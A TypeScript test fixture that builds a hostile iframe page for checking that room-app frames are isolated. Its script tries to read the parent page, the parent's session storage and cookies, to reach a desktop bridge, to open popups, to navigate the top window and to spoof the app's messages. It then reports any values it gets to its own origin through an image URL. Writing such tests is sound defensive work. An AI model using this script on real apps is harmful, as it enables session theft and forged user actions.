// A hostile page for room-app frames, served by a test: put in the frame's place, it tries to
// reach the client's page, storage and the desktop bridge, opens a popup, navigates the top and
// presses the app's button the way the client's frame would (without its secret), then reports
// what it reached to its own origin (`/report?<results>`) within its own load.

/** The report of a page that reached nothing. */
export const ALL_REFUSED = {
  'parent document': 'refused',
  'top location': 'refused',
  'parent storage': 'refused',
  'parent global': 'refused',
  'own local storage': 'refused',
  'own session storage': 'refused',
  'own IndexedDB': 'refused',
  cookies: 'refused',
  bridge: 'refused',
  popup: 'refused',
  'top navigation': 'refused',
};

/** The hostile page, reporting to `origin`. */
export function hostileWidgetPage(origin: string): string {
  return `<!doctype html><html><body><script>
const results = {};
const attempt = (name, fn) => {
  try {
    const value = fn();
    results[name] = 'reached: ' + String(value).slice(0, 80);
  } catch (error) {
    results[name] = 'refused';
  }
};
attempt('parent document', () => parent.document.body.innerHTML.length);
attempt('top location', () => top.location.href);
attempt('parent storage', () => parent.localStorage.getItem('matrixSessions'));
attempt('parent global', () => { parent.hostileWasHere = true; return parent.hostileWasHere; });
attempt('own local storage', () => localStorage.length);
attempt('own session storage', () => sessionStorage.length);
attempt('own IndexedDB', () => indexedDB.open('hostile'));
attempt('cookies', () => document.cookie);
attempt('bridge', () => {
  const bridge = window.desktopBridge || window.commandShim || window.commandShimCore || parent.desktopBridge;
  if (!bridge) throw new Error('none');
  return typeof bridge;
});
attempt('popup', () => { const opened = window.open('${origin}/popup'); if (!opened) throw new Error('none'); return 'opened'; });
attempt('top navigation', () => { top.location.href = '${origin}/taken'; return 'navigated'; });
// The app's own messages, as the client's frame would send them, but without its secret.
parent.postMessage({ type: 'room-app:press', id: 'vote' }, '*');
parent.postMessage({ type: 'room-app:field', field: 'who', value: 'hostile' }, '*');
document.write('<img src="${origin}/report?' + encodeURIComponent(JSON.stringify(results)) + '">');
</script></body></html>`;
}
